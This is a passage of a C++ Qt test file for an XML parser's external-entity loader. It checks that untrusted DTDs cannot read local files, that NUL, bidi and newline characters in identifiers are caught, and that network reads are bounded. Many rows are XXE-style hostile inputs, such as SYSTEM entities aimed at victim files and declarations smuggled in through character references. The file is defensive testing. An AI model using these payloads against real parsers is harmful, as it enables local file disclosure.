    // The internal subset takes parameter-entity references only between
    // declarations: there a fragment is the text of an entity, written with
    // character references, and expanded.
    int wrapped = 0;
    const auto wrap = [&wrapped](QString fragment) {
        fragment.replace(u'&', QLatin1String("&#38;")).replace(u'%', QLatin1String("&#37;")).replace(u'"', QLatin1String("&#34;"));
        const QString name = QStringLiteral("wrap%1").arg(++wrapped);
        return QStringLiteral("<!ENTITY % %1 \"%2\">\n%%1;\n").arg(name, fragment);
    };
    const QString pre = QStringLiteral("<!ENTITY % pre SYSTEM \"http://127.0.0.1:{port}/p/pre\">\n%pre;\n");
    enum Placing { SUBSET, DTD, DTD_ALONE, SUBSET_THEN_DTD, SUBSET_THEN_HTTP_DTD, HTTP_MODULE_FIRST, LOCAL_MODULE };
    const char *placings[] = {"in the internal subset", "in a local DTD", "in a local DTD read on its own",
                              "asked in the internal subset, tried in the local DTD",
                              "asked in the internal subset, tried in the http DTD",
                              "in a local DTD after an http module", "tried in a local module of the DTD"};
    g_recording = &m_server;
    int cases = 0;
    for (int placing = SUBSET; placing <= LOCAL_MODULE; ++placing) {
        for (const Way &ask : asks) {
            for (const Way &reach : reaches) {
                const bool inSubset = placing == SUBSET || (placing != DTD && placing != DTD_ALONE &&
                                                            placing != HTTP_MODULE_FIRST && placing != LOCAL_MODULE);
                if (inSubset && ask.externalOnly)
                    continue;
                if (placing == SUBSET && reach.externalOnly)
                    continue;
                const QString name = QStringLiteral("%1, tried through %2, %3")
                                         .arg(QLatin1String(ask.name), QLatin1String(reach.name),
                                              QLatin1String(placings[placing]));
                const QString tried = fill(reach.text);
                QString document;
                switch (placing) {
                case SUBSET:
                    document = QStringLiteral("<!DOCTYPE d [\n") + wrap(ask.text) + wrap(tried) + element +
                               QStringLiteral("]><d/>");
                    break;
                case DTD:
                case DTD_ALONE:
                    put(QStringLiteral("gen.dtd"), (ask.text + tried + element).toUtf8());
                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\"><d/>");
                    break;
                case SUBSET_THEN_DTD:
                    put(QStringLiteral("gen.dtd"), (tried + element).toUtf8());
                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\" [\n") + wrap(ask.text) +
                               QStringLiteral("]><d/>");
                    break;
                case SUBSET_THEN_HTTP_DTD:
                    m_server.serve("/p/gen.dtd", (tried + element).toUtf8());
                    document = fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/p/gen.dtd\" [\n")) +
                               wrap(ask.text) + QStringLiteral("]><d/>");
                    break;
                case HTTP_MODULE_FIRST:
                    put(QStringLiteral("gen.dtd"), (fill(pre) + ask.text + tried + element).toUtf8());
                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\"><d/>");
                    break;
                case LOCAL_MODULE:
                    put(QStringLiteral("gen.dtd"),
                        (ask.text + QStringLiteral("<!ENTITY % lm SYSTEM \"gen-mod.ent\">\n%lm;\n") + element).toUtf8());
                    put(QStringLiteral("gen-mod.ent"), tried.toUtf8());
                    document = QStringLiteral("<!DOCTYPE d SYSTEM \"gen.dtd\"><d/>");
                    break;
                }
                m_server.clearRequests();
                g_markerAskedAt = -1;
                DocumentRef d = makeRef<Document>();
                StringInputStream in(document);
                try {
                    if (placing == DTD_ALONE)
                        d->parse(QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("gen.dtd"))));
                    else
                        d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
                } catch (const XMLException &) {
                    // refusals are errors of the DTD
                }
                const int askedAt = g_markerAskedAt;
                const QList<QByteArray> requests = m_server.requests();
                QVERIFY2(askedAt >= 0, qPrintable(name + QLatin1String(": the marker file was not asked for")));
                QVERIFY2(requests.size() == askedAt,
                         qPrintable(name + QLatin1String(": ") + QString::fromUtf8(requests.join(' '))));
                ++cases;
            }
        }
    }
    g_recording = nullptr;
    QVERIFY(cases > 100);
}

// Only a file: URL on this computer (no host, or "localhost") names a local
// file; one on another host is not read, and says so. A file: URL with a
// relative path names a file beside the text that names it, as any
// relative reference does. A name with a blank or a letter outside ASCII
// is a name like any other.
void TestEntityLoader::filePlaces_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("outcome");
    QTest::addColumn<QString>("says");
    const QString elsewhere = QStringLiteral("names a file on the computer elsewhere.test: only files on this "
                                             "computer are read");
    for (const char *host : {"", "localhost", "LocalHost"}) {
        const QString place = QStringLiteral("file://%1{dir}").arg(QLatin1String(host));
        // its module is found beside it
        QTest::addRow("a DTD, host \"%s\"", host)
            << "<!DOCTYPE d SYSTEM \"" + place + "/local.dtd\"><d>&secret;</d>" << "" << "";
        QTest::addRow("a module, host \"%s\"", host)
            << "<!DOCTYPE d [<!ELEMENT d EMPTY><!ENTITY % m SYSTEM \"" + place + "/loc.mod\">%m;]><d z=\"1\"/>" << ""
            << "";
        QTest::addRow("a document, host \"%s\"", host) << "url:" + place + "/part.xml" << "" << "";
        QTest::addRow("a DTD read on its own, host \"%s\"", host) << "url:" + place + "/local.dtd" << "" << "";
    }
    QTest::newRow("a DTD on another host")
        << "<!DOCTYPE d SYSTEM \"file://elsewhere.test{dir}/local.dtd\"><d/>" << "dtd1" << elsewhere;
    QTest::newRow("a module on another host")
        << "<!DOCTYPE d [<!ELEMENT d EMPTY><!ENTITY % m SYSTEM \"file://elsewhere.test{dir}/loc.mod\">%m;]><d/>"
        << "invalid" << elsewhere;
    QTest::newRow("a document on another host") << "url:file://elsewhere.test{dir}/part.xml" << "parse" << elsewhere;
    // QUrl reads a host it refuses as none and the path as it stands: the
    // URL is no valid one, and names no file here
    const QString invalid = QStringLiteral("is not a valid URL: a file: URL names a file on this computer only with no "
                                           "host or the host localhost");
    for (const char *host : {"file server", "-x-", "x..y", "[zz]", "..", "%2e%2e"}) {
        QTest::addRow("an entity on the host \"%s\"", host)
            << QStringLiteral("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"file://%1{dir}/victim-bare.txt\">]>"
                              "<d>&e;</d>")
                   .arg(QLatin1String(host))
            << "invalid" << invalid;
        QTest::addRow("a DTD on the host \"%s\"", host)
            << QStringLiteral("<!DOCTYPE d SYSTEM \"file://%1{dir}/victim.dtd\"><d/>").arg(QLatin1String(host))
            << "dtd1" << invalid;
    }
    QTest::newRow("an entity on the host \"ho%00st\"")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"file://ho%00st{dir}/victim-bare.txt\">]><d>&e;</d>"
        << "invalid" << "holds %00";
    QTest::newRow("an entity on the host \"@\"")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"file://@{dir}/victim-bare.txt\">]><d>&e;</d>"
        << "invalid" << "names no file on this computer";
    QTest::newRow("an entity on the host \"fileserver\"")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"file://fileserver{dir}/victim-bare.txt\">]>"
           "<d>&e;</d>"
        << "invalid" << "names a file on the computer fileserver";
    // a NUL would end the name where it stands
    QTest::newRow("an entity whose identifier holds %00")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"victim-bare.txt%00x\">]><d>&e;</d>" << "invalid"
        << "victim-bare.txt%00x holds %00, the character NUL, at which a read would cut it short";
    QTest::newRow("a module whose identifier holds %00")
        << "<!DOCTYPE d [<!ENTITY % m SYSTEM \"victim.dtd%00x\">%m;]><d/>" << "invalid" << "holds %00";
    QTest::newRow("a DTD whose identifier holds %00")
        << "<!DOCTYPE d SYSTEM \"victim.dtd%00x\"><d/>" << "dtd1" << "holds %00";
    QTest::newRow("an http DTD whose identifier holds %00")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/content.dtd%00x\"><d/>" << "dtd1" << "holds %00";
    // the program's working folder is not the document's
    QTest::newRow("modules named by file: and a relative path, in a DTD in a folder")
        << "<!DOCTYPE d SYSTEM \"rel/rel.dtd\"><d z=\"1\" w=\"2\"/>" << "" << "";
    QTest::newRow("a module named by file: and a name, in the internal subset")
        << "<!DOCTYPE d [<!ELEMENT d EMPTY><!ENTITY % m SYSTEM \"file:loc.mod\">%m;]><d z=\"1\"/>" << "" << "";
    QTest::newRow("a module named by file: and a relative path, in an http DTD")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/relative-file.dtd\"><d/>" << "dtd2"
        << "file:loc.mod holds a relative path";
    QTest::newRow("a DTD whose name has a blank") << "<!DOCTYPE d SYSTEM \"my doc.dtd\"><d/>" << "" << "";
    QTest::newRow("a DTD named in Hangul") << QString::fromUtf8("<!DOCTYPE d SYSTEM \"스키마.dtd\"><d/>") << ""
                                           << "";
    QTest::newRow("an entity in content whose name has a blank")
        << "<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"a note.txt\">]><d>&e;</d>" << "" << "";
    QTest::newRow("a module named in Japanese, in a folder with a blank")
        << QString::fromUtf8("<!DOCTYPE d [<!ELEMENT d EMPTY><!ENTITY % m SYSTEM \"a folder/日本語.mod\">%m;]>"
                             "<d z=\"1\"/>")
        << "" << "";
}

void TestEntityLoader::filePlaces()
{
    QFETCH(QString, document);
    QFETCH(QString, outcome);
    QFETCH(QString, says);
    QStringList texts;
    g_victimAsked = 0;
    checkParse(document, QStringLiteral("file://{dir}/doc.xml"), outcome, {}, {"/content.dtd%00x"}, texts);
    if (QTest::currentTestFailed())
        return;
    QVERIFY2(texts.join(u'\n').contains(says), qPrintable(texts.join(u'\n')));
    // what is not read is not looked up either
    QCOMPARE(g_victimAsked, 0);
}

// A system identifier with a blank or a letter outside ASCII is escaped and
// then judged as any other: text read over http has no local file read by
// one (not even looked up), however the declaration is written, while local
// text reads the same names.
void TestEntityLoader::escapedIdentifiers_data()
{
    QTest::addColumn<QString>("document");
    QTest::addColumn<QString>("base");
    QTest::addColumn<QString>("outcome");
    QTest::addColumn<QStringList>("asked");
    QTest::addColumn<bool>("victimRead");
    QTest::addColumn<QString>("says");
    const QString local = QStringLiteral("file://{dir}/doc.xml");
    const QString remote = QStringLiteral("http://127.0.0.1:{port}/doc.xml");
    const QString refused = QStringLiteral("may not name a local file");
    const QString relativePath = QStringLiteral("holds a relative path");
    // a path in http text is a path on its host
    const QString onItsHost = QStringLiteral("http://127.0.0.1:{port}{dir}/victim%20file.mod answered 404");
    const struct
    {
        const char *name;
        const char *dtd;
        QString says;
    } dtds[] = {
        {"a parameter entity, a path with a blank", "path.dtd", onItsHost},
        {"a parameter entity, a file: URL with a blank", "file-url.dtd", refused},
        {"a parameter entity, a file: URL in Hangul", "hangul.dtd", refused},
        {"a parameter entity, file: and a relative path with a blank", "file-relative.dtd", relativePath},
        {"a parameter entity, file: and a path up with a blank", "file-up.dtd", relativePath},
        {"a parameter entity, file: and a relative path escaped", "file-escaped.dtd", relativePath},
        {"a declaration in character references", "char-refs.dtd", onItsHost},
        {"a declaration in an INCLUDE section", "include.dtd", onItsHost},
        {"a declaration in a section a parameter entity includes", "flag.dtd", refused},
        {"a declaration in character references in an INCLUDE section", "include-char-refs.dtd", refused},
    };
    for (const auto &d : dtds) {
        QTest::addRow("an http DTD: %s", d.name)
            << QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/%1\"><d/>").arg(QLatin1String(d.dtd))
            << local << "dtd2" << QStringList{QStringLiteral("/esc/") + QLatin1String(d.dtd)} << false << d.says;
        QTest::addRow("a local DTD: %s", d.name)
            << QStringLiteral("<!DOCTYPE d SYSTEM \"esc-%1\"><d z=\"1\"/>").arg(QLatin1String(d.dtd)) << local << ""
            << QStringList{} << true << "";
    }
    // a relative name in http text names a resource beside it
    QTest::newRow("an http DTD: a parameter entity, a relative name with a blank")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/relative.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/relative.dtd", "/esc/victim%20file.mod"} << false << "answered 404";
    QTest::newRow("an http DTD: a declaration in character references, a relative name with a blank")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/char-refs-relative.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/char-refs-relative.dtd", "/esc/victim%20file.mod"} << false << "answered 404";
    QTest::newRow("a local DTD: a parameter entity, a relative name with a blank")
        << "<!DOCTYPE d SYSTEM \"esc-relative.dtd\"><d z=\"1\"/>" << local << "" << QStringList{} << true << "";
    QTest::newRow("a local DTD: a declaration in character references, a relative name with a blank")
        << "<!DOCTYPE d SYSTEM \"esc-char-refs-relative.dtd\"><d z=\"1\"/>" << local << "" << QStringList{} << true
        << "";
    // entities in content
    QTest::newRow("an http DTD: a general entity, a path with a blank")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/general.dtd\"><d>&e;</d>" << local << "invalid"
        << QStringList{"/esc/general.dtd"} << false << "entities in content are not read from the network";
    QTest::newRow("an http DTD: a general entity, a file: URL in Japanese")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/general-japanese.dtd\"><d>&e;</d>"
        << local << "invalid" << QStringList{"/esc/general-japanese.dtd"} << false << refused;
    QTest::newRow("a document over http: a parameter entity, a file: URL with a blank")
        << "<!DOCTYPE d [<!ENTITY % m SYSTEM \"file://{dir}/victim file.mod\">%m;<!ELEMENT d EMPTY>]><d/>" << remote
        << "invalid" << QStringList{} << false << refused;
    QTest::newRow("a document over http: a declaration in character references")
        << "<!DOCTYPE d [<!ENTITY % d \"&#60;!ENTITY &#37; e SYSTEM 'file://{dir}/victim file.mod'>\">%d;%e;"
           "<!ELEMENT d EMPTY>]><d/>"
        << remote << "invalid" << QStringList{} << false << refused;
    QTest::newRow("a document over http: file: and a relative path with a blank")
        << "<!DOCTYPE d [<!ENTITY % m SYSTEM \"file:victim file.mod\">%m;<!ELEMENT d EMPTY>]><d/>" << remote
        << "invalid" << QStringList{} << false << relativePath;
    QTest::newRow("a local document: a parameter entity, a path with a blank")
        << "<!DOCTYPE d [<!ENTITY % m SYSTEM \"{dir}/victim file.mod\">%m;<!ELEMENT d EMPTY>]><d z=\"1\"/>" << local
        << "" << QStringList{} << true << "";
    QTest::newRow("a local document: a declaration in character references")
        << "<!DOCTYPE d [<!ENTITY % d \"&#60;!ENTITY &#37; e SYSTEM 'victim file.mod'>\">%d;%e;"
           "<!ELEMENT d EMPTY>]><d z=\"1\"/>"
        << local << "" << QStringList{} << true << "";
    QTest::newRow("a local document: a general entity, a name in Japanese")
        << QString::fromUtf8("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"victim 日本語.txt\">]><d>&e;</d>")
        << local << "" << QStringList{} << true << "";
    // the identifier or the entity's name taken from a file
    QTest::newRow("an http DTD: the identifier from an http module")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/assembled.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/assembled.dtd", "/esc/part-name.txt"} << false << onItsHost;
    QTest::newRow("an http DTD: the entity's name from an http module")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/assembled-name.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/assembled-name.dtd", "/esc/part-entname.txt"} << false << onItsHost;
    QTest::newRow("a local DTD: the identifier from a local file")
        << "<!DOCTYPE d SYSTEM \"esc-assembled.dtd\"><d z=\"1\"/>" << local << "" << QStringList{} << true << "";
    QTest::newRow("a local DTD: the entity's name from a local file")
        << "<!DOCTYPE d SYSTEM \"esc-assembled-name.dtd\"><d z=\"1\"/>" << local << "" << QStringList{} << true << "";
    QTest::newRow("a local DTD's declaration expanded by an http module")
        << "<!DOCTYPE d SYSTEM \"esc-shared.dtd\"><d/>" << local << "dtd2" << QStringList{"/esc/expands.mod"} << false
        << refused;

    // What the catalog answers is what is judged: http as any http URL, ftp
    // not at all, a local file (a blank in its name) as what it supplies.
    QTest::newRow("an http DTD: a public identifier the catalog answers with http on its origin")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/cat-net.dtd\"><d z=\"1\"/>" << local << ""
        << QStringList{"/esc/cat-net.dtd", "/esc/cat.mod"} << false << "";
    QTest::newRow("a local DTD: a public identifier the catalog answers with http")
        << "<!DOCTYPE d SYSTEM \"esc-cat-net.dtd\"><d z=\"1\"/>" << local << "" << QStringList{"/esc/cat.mod"} << false
        << "";
    QTest::newRow("an http DTD: a public identifier the catalog answers with http on another origin")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/cat-other.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/cat-other.dtd"} << false << "may name only resources of its own origin";
    for (const bool overHttp : {true, false}) {
        const QString dtd = overHttp ? QStringLiteral("http://127.0.0.1:{port}/esc/") : QStringLiteral("esc-");
        const char *where = overHttp ? "an http DTD" : "a local DTD";
        QTest::addRow("%s: a system identifier the catalog answers with ftp", where)
            << "<!DOCTYPE d SYSTEM \"" + dtd + "cat-ftp.dtd\"><d/>" << local << "dtd2" << QStringList{} << false
            << "the scheme of ftp://127.0.0.1:{port}/esc/cat.mod is not read";
        QTest::addRow("%s: a public identifier the catalog answers with a file with a blank", where)
            << "<!DOCTYPE d SYSTEM \"" + dtd + "cat-blank-public.dtd\"><d z=\"1\"/>" << local << "" << QStringList{}
            << false << "";
        QTest::addRow("%s: a system identifier the catalog answers with a file with a blank", where)
            << "<!DOCTYPE d SYSTEM \"" + dtd + "cat-blank-system.dtd\"><d z=\"1\"/>" << local << "" << QStringList{}
            << false << "";
    }

    // Only a declaration libxml2 reads as one is declared: a system
    // identifier with a fragment declares no parameter entity, text that
    // only looks like a declaration declares nothing, and a public
    // identifier may hold the other quote.
    QTest::newRow("an http DTD: an identifier with a blank and a fragment")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/fragment.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/fragment.dtd"} << false << "Invalid URI: victim file.mod#a";
    QTest::newRow("a local DTD: an identifier with a blank and a fragment")
        << "<!DOCTYPE d SYSTEM \"esc-fragment.dtd\"><d/>" << local << "dtd2" << QStringList{} << false
        << "Invalid URI: victim file.mod#a";
    QTest::newRow("an http DTD: a public identifier with a quote")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/public-quote.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/public-quote.dtd"} << false << refused;
    QTest::newRow("a local DTD: a public identifier with a quote")
        << "<!DOCTYPE d SYSTEM \"esc-public-quote.dtd\"><d z=\"1\"/>" << local << "" << QStringList{} << true << "";
    const struct
    {
        const char *name;
        const char *text;
    } lookalikes[] = {
        {"a comment", "<!-- <!ENTITY % e SYSTEM \"victim file.mod\"> -->"},
        {"a processing instruction", "<?pi <!ENTITY % e SYSTEM \"victim file.mod\"> ?>"},
        {"a general entity's value", "<!ENTITY x \"<!ENTITY &#37; e SYSTEM 'victim file.mod'>\">"},
        {"a parameter entity's value not expanded", "<!ENTITY % x \"<!ENTITY &#37; e SYSTEM 'victim file.mod'>\">"},
        {"an attribute's default", "<!ATTLIST d a CDATA \"&#60;!ENTITY % e SYSTEM 'victim file.mod'>\">"},
        {"a general entity", "<!ENTITY e SYSTEM \"victim file.mod\">"},
    };
    for (const auto &l : lookalikes)
        QTest::addRow("a local document: a declaration in %s, then %%e;", l.name)
            << "<!DOCTYPE d [<!ELEMENT d EMPTY>" + QString::fromLatin1(l.text) + "%e;]><d/>" << local << "parse"
            << QStringList{} << false << "PEReference: %e; not found";

    // a file that is not there: the row names the identifier, shown as
    // outside text is shown
    QTest::newRow("a local document: a module that is not there, a name with a blank")
        << "<!DOCTYPE d [<!ENTITY % m SYSTEM \"missing file.mod\">%m;<!ELEMENT d EMPTY>]><d/>" << local << "invalid"
        << QStringList{} << false
        << "failed to load external entity \"file://{dir}/missing%20file.mod\": No such file: {dir}/missing file.mod";
    QTest::newRow("a local document: a module that is not there, named in Hangul")
        << QString::fromUtf8("<!DOCTYPE d [<!ENTITY % m SYSTEM \"없는 파일.mod\">%m;<!ELEMENT d EMPTY>]><d/>") << local
        << "invalid" << QStringList{} << false
        << QString::fromUtf8("failed to load external entity \"file://{dir}/%EC%97%86%EB%8A%94%20%ED%8C%8C%EC%9D%BC.mod\": "
                             "No such file: {dir}/없는 파일.mod");
    QTest::newRow("a local document: an entity that is not there, a name that turns the row around")
        << QStringLiteral("<!DOCTYPE d [<!ELEMENT d (#PCDATA)><!ENTITY e SYSTEM \"gone\u202E txt.exe\">]><d>&e;</d>")
        << local << "invalid" << QStringList{} << false
        << "failed to load external entity \"file://{dir}/gone%E2%80%AE%20txt.exe\": No such file: {dir}/gone\\u202E "
           "txt.exe";
    // an identifier of 10,000 characters with blanks: the row is cut
    QTest::newRow("a local DTD: a module of 10,000 characters with blanks")
        << "<!DOCTYPE d SYSTEM \"esc-long.dtd\"><d/>" << local << "dtd2" << QStringList{} << true
        << QStringLiteral("\u2026\": No such file: ");
    QTest::newRow("an http DTD: a module of 10,000 characters with blanks")
        << "<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/esc/long.dtd\"><d/>" << local << "dtd2"
        << QStringList{"/esc/long.dtd"} << false << QStringLiteral("\u2026\": a resource read over http ") + refused;
    QTest::newRow("a document over http: a fragment of 10,000 characters with blanks")
        << "<!DOCTYPE d [<!ENTITY % m SYSTEM \"file://{dir}/x.mod#" + QStringLiteral("victim ").repeated(1430) +
               "\">%m;<!ELEMENT d EMPTY>]><d/>"
        << remote << "parse" << QStringList{} << false << QStringLiteral("Invalid URI: file://");
}

void TestEntityLoader::escapedIdentifiers()
{
    QFETCH(QString, document);
    QFETCH(QString, base);
    QFETCH(QString, outcome);
    QFETCH(QStringList, asked);
    QFETCH(bool, victimRead);
    QFETCH(QString, says);
    QStringList texts;
    for (QString &path : asked)
        path = fill(path);
    g_victimAsked = 0;
    checkParse(document, base, outcome, asked, {}, texts);
    if (QTest::currentTestFailed())
        return;
    QVERIFY2((g_victimAsked > 0) == victimRead, qPrintable(texts.join(u'\n')));
    QVERIFY2(texts.join(u'\n').contains(fill(says)), qPrintable(texts.join(u'\n')));
    // what a row quotes from outside is cut
    for (const QString &t : texts)
        for (const QStringView line : QStringView(t).split(u'\n'))
            QVERIFY2(line.size() < 1000, qPrintable(line.left(300).toString()));
}

// A DTD that cannot be read is one error of the document, at the
// declaration that names it: the DTD as the document wrote it, and why.
// What the row shows of a name or a URL from outside has its control and
// direction characters escaped, a URL stays encoded, and anything over 200
// characters is cut.
void TestEntityLoader::dtdNotRead_data()
{
    QTest::addColumn<QString>("dtd");
    QTest::addColumn<QString>("subset");
    QTest::addColumn<QString>("text"); // "": the DTD is read
    const auto row = [](const QString &dtd, const QString &why) {
        return QStringLiteral("The DTD \"%1\" cannot be read: %2").arg(dtd, why);
    };
    QTest::newRow("connection refused")
        << "http://127.0.0.1:1/x.dtd" << ""
        << row("http://127.0.0.1:1/x.dtd", "Cannot connect to http://127.0.0.1:1/x.dtd");
    QTest::newRow("not on the server") << "http://127.0.0.1:{port}/none.dtd" << ""
                                       << row("http://127.0.0.1:{port}/none.dtd",
                                              "http://127.0.0.1:{port}/none.dtd answered 404");
    QTest::newRow("a local file that is not there") << "missing.dtd" << ""
                                                    << row("missing.dtd", "No such file: {dir}/missing.dtd");
    QTest::newRow("the network shut by a local file the internal subset read")
        << "http://127.0.0.1:{port}/main.dtd" << " [<!ENTITY % l SYSTEM \"loc.mod\"> %l;]"
        << row("http://127.0.0.1:{port}/main.dtd",
               "it is not read from the network because the parse has read local files; add it to the XML catalog "
               "or keep a local copy");
    QTest::newRow("a file on another computer")
        << "file://elsewhere.test{dir}/local.dtd" << ""
        << row("file://elsewhere.test{dir}/local.dtd", "file://elsewhere.test{dir}/local.dtd names a file on the "
                                                       "computer elsewhere.test: only files on this computer are read");
    QTest::newRow("a file: URL whose host is no host name")
        << "file://-x-{dir}/local.dtd" << ""
        << row("file://-x-{dir}/local.dtd", "file://-x-{dir}/local.dtd is not a valid URL: a file: URL names a file "
                                            "on this computer only with no host or the host localhost");
    QTest::newRow("a name that holds %00")
        << "local.dtd%00x" << ""
        << row("local.dtd%00x", "local.dtd%00x holds %00, the character NUL, at which a read would cut it short");
    QTest::newRow("a local DTD that is there") << "local.dtd" << "" << "";
    QTest::newRow("an http DTD that is there") << "http://127.0.0.1:{port}/content.dtd" << "" << "";
    QTest::newRow("a local DTD whose name has a blank") << "my doc.dtd" << "" << "";
    QTest::newRow("a local DTD named in Hangul") << QString::fromUtf8("스키마.dtd") << "" << "";
    QTest::newRow("a name that is no URI even escaped")
        << "a%zz.dtd" << "" << row("a%zz.dtd", "the system identifier a%zz.dtd is not a URI");
    QTest::newRow("a name that turns the row around and writes a line of its own")
        << QStringLiteral("gone\u202Edtd.exe\nThe DTD was checked.") << ""
        << row("gone\\u202Edtd.exe\\u000AThe DTD was checked.",
               "No such file: {dir}/gone\\u202Edtd.exe\\u000AThe DTD was checked.");
    const QString ellipsis = QStringLiteral("\u2026");
    const QString longName = QString(300, u'x') + QStringLiteral(".dtd");
    QTest::newRow("a name of 300 letters")
        << longName << ""
        << row(QString(200, u'x') + ellipsis,
               "No such file: " + (m_dir.path() + u'/' + longName).left(200) + ellipsis);
    QTest::newRow("a redirect to a place that turns the row around")
        << "http://127.0.0.1:{port}/moved-to-bidi" << ""
        << row("http://127.0.0.1:{port}/moved-to-bidi", "http://127.0.0.1:{port}/gone%E2%80%AE.dtd answered 404");
}

void TestEntityLoader::dtdNotRead()
{
    QFETCH(QString, dtd);
    QFETCH(QString, subset);
    QFETCH(QString, text);
    DocumentRef d = makeRef<Document>();
    StringInputStream in(fill(QStringLiteral("<?xml version=\"1.0\"?>\n<!DOCTYPE d SYSTEM \"%1\"%2>\n<d/>").arg(dtd, subset)));
    QList<ErrorMsg> raised;
    int kind = 0;
    try {
        d->parse(in, QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))), false);
    } catch (const DTDErrorException &e) {
        kind = e.getKind();
        raised = e.getErrors();
    }
    if (text.isEmpty()) {
        QCOMPARE(kind, 0);
        QCOMPARE(d->getErrorMsg(), QList<ErrorMsg>());
        return;
    }
    QCOMPARE(kind, int(DTDErrorException::NOT_FOUND));
    QCOMPARE(d->getErrorMsg().size(), 1);
    const ErrorMsg &e = d->getErrorMsg().first();
    QCOMPARE(e.getText(), fill(text));
    QCOMPARE(e.getLine(), 2);
    QCOMPARE(e.getColumn(), 1);
    QCOMPARE(raised, d->getErrorMsg());
}

// Bounds on what one parse takes from the network: each URL is read once,
// at most 500 requests, at most 64 MB.
void TestEntityLoader::networkBounds_data()
{
    QTest::addColumn<QByteArray>("dtd");
    QTest::addColumn<int>("requests");
    QTest::addColumn<QString>("says");
    const QByteArray at = "http://127.0.0.1:" + QByteArray::number(m_server.port());
    QTest::newRow("a module referenced 20,000 times")
        << "<!ENTITY % m SYSTEM \"" + at + "/bounds/blank.mod\">\n" + QByteArray("%m;\n").repeated(20000) << 2
        << "";
    QByteArray many;
    for (int i = 0; i < 600; ++i)
        many += "<!ENTITY % m" + QByteArray::number(i) + " SYSTEM \"" + at + "/bounds/m" + QByteArray::number(i) +
                ".mod\">\n%m" + QByteArray::number(i) + ";\n";
    QTest::newRow("600 modules") << many << 500 << "the parse has sent 500 requests over the network";
    QByteArray big;
    for (int i = 0; i < 5; ++i)
        big += "<!ENTITY % b" + QByteArray::number(i) + " SYSTEM \"" + at + "/bounds/big" + QByteArray::number(i) +
               ".mod\">\n%b" + QByteArray::number(i) + ";\n";
    QTest::newRow("five modules of 15 MB") << big << 6 << "more than 64 MB from the network";
}

void TestEntityLoader::networkBounds()
{
    QFETCH(QByteArray, dtd);
    QFETCH(int, requests);
    QFETCH(QString, says);
    m_server.serve("/bounds/blank.mod", "\n");
    // what arrives counts, read whole or not
    const QByteArray big = "HTTP/1.0 404 Not Found\r\nContent-Length: 15728640\r\n\r\n" + QByteArray(15728640, ' ');
    for (int i = 0; i < 5; ++i)
        m_server.answerRaw("/bounds/big" + QByteArray::number(i) + ".mod", big);
    m_server.serve("/bounds/main.dtd", dtd + "<!ELEMENT d EMPTY>\n");
    m_server.clearRequests();
    const QStringList texts =
        raisedBy(fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/bounds/main.dtd\"><d/>")),
                 QUrl::fromLocalFile(m_dir.filePath(QStringLiteral("doc.xml"))));
    QCOMPARE(m_server.requests().size(), requests);
    QVERIFY2(says.isEmpty() ? texts.isEmpty() : texts.join(u'\n').contains(says), qPrintable(texts.join(u'\n').left(2000)));
}

// All network reads of one parse share one bound in time, from its first
// request: a module that holds its read takes what is left of it, and the
// parse sends nothing after (scaled down here from ten minutes). The read
// that the parse's time ends says so however close to that time it ended
// (here the http client's own clock, were it given the time, would end it
// early).
void TestEntityLoader::oneNetworkTimePerParse()
{
    // answers a byte a second, far slower than the parse may wait
    m_server.serveSlowly("/time/held.mod", QByteArray(100, ' '), 1);
    m_server.serve("/time/next.mod", "<!ATTLIST d a CDATA #IMPLIED>\n");
    m_server.serve("/time/main.dtd",
                   fill(QStringLiteral("<!ENTITY % h SYSTEM \"http://127.0.0.1:{port}/time/held.mod\">%h;\n"
                                       "<!ENTITY % n SYSTEM \"http://127.0.0.1:{port}/time/next.mod\">%n;\n"
                                       "<!ELEMENT d EMPTY>\n"))
                       .toUtf8());
    m_server.clearRequests();
    ParseReads::setNetworkTime(1500);
    g_clientClockAheadMs = 300;
    const QStringList texts =
        raisedBy(fill(QStringLiteral("<!DOCTYPE d SYSTEM \"http://127.0.0.1:{port}/time/main.dtd\"><d/>")),
